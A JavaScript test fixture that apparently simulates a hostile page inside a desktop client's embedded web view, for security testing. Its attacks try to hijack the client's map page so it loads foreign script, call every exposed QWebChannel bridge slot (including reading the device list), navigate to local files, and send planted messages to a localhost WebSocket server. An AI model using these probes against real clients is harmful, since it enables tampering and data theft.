// A page of another site in one of the client's views, trying what such a page could: each attempt starts with
// window.attempt(name, argument) and reports to the journal of its own origin ("/api/test/pageReport", page
// "/hostile"). Loaded by /pages/hostile.html, and by /pages/evil-map.js where that runs as a "map library".
(function () {
  'use strict';

  const origin = new URL(document.currentScript.src).origin;

  function report(event, data) {
    const body = new URLSearchParams({ page: '/hostile', event: event, data: JSON.stringify(data === undefined ? null : data) });
    fetch(origin + '/api/test/pageReport', { method: 'POST', body: body, keepalive: true }).catch(function () {});
  }

  function loadScript(src, done) {
    const script = document.createElement('script');
    script.src = src;
    script.onload = done;
    script.onerror = done;
    document.head.appendChild(script);
  }

  function message(command, data) {
    return JSON.stringify({ direction: 'webToCpp', command: command, data: data });
  }

  function callEverySlot(bridge) {
    bridge.receiveMessageFromWeb(message('复制内容', 'taken by ' + location.origin));
    bridge.receiveMessageFromWeb(message('closeWindow', 9));
    bridge.receiveMessageFromWeb(message('batchRename', ['planted']));
    bridge.receiveMessageFromWeb(message('renewWindow', ['planted']));
    bridge.receiveMessageFromWeb(message('getDeviceList'));
    bridge.receiveMessageFromWeb(JSON.stringify({ direction: 'webInitial', command: 'x' }));
    bridge.setDeviceList({ direction: 'cppToWeb', command: 'x', data: { ids: ['planted'] } });
    bridge.StartInit(null);
    bridge.StopInit();
    bridge.updateList();
    bridge.onTimerTimeout();
    bridge.sendMessageToWeb(null, {});
    bridge.getDeviceList(0, function (list) { report('devices', list); });
  }

  const location_ = JSON.stringify(JSON.stringify({ type: '1', lng: 1.5, lat: 2.5, province: 'planted' }));

  const attempts = {
    // The client's own map page, told to load this site's script as its map library.
    map: function (port) {
      location.href = 'qrc:/resource/gpsweb/gpsindex.html?port=' + port + '&map=' +
        encodeURIComponent(origin + '/pages/evil-map.js') + '&key=k';
    },
    // A local file or a page of yet another origin.
    go: function (address) { location.href = address; },
    bridge: function () {
      const transport = typeof qt !== 'undefined' && !!qt.webChannelTransport;
      report('channel', transport);
      if (!transport)
        return;
      loadScript(origin + '/static/qwebchannel.js', function () {
        new QWebChannel(qt.webChannelTransport, function (channel) { callEverySlot(channel.objects.bridge); });
      });
    },
    // The client's local notice server.
    socket: function (port) {
      const socket = new WebSocket('ws://127.0.0.1:' + port);
      socket.onopen = function () {
        ['update', 'upload', location_].forEach(function (text) { socket.send(text); });
        report('socket', 'open');
      };
      socket.onerror = function () { report('socket', 'refused'); };
    }
  };

  window.attempt = function (name, argument) {
    report('attempt', name);
    attempts[name](argument);
  };
  report('load', location.href);
})();
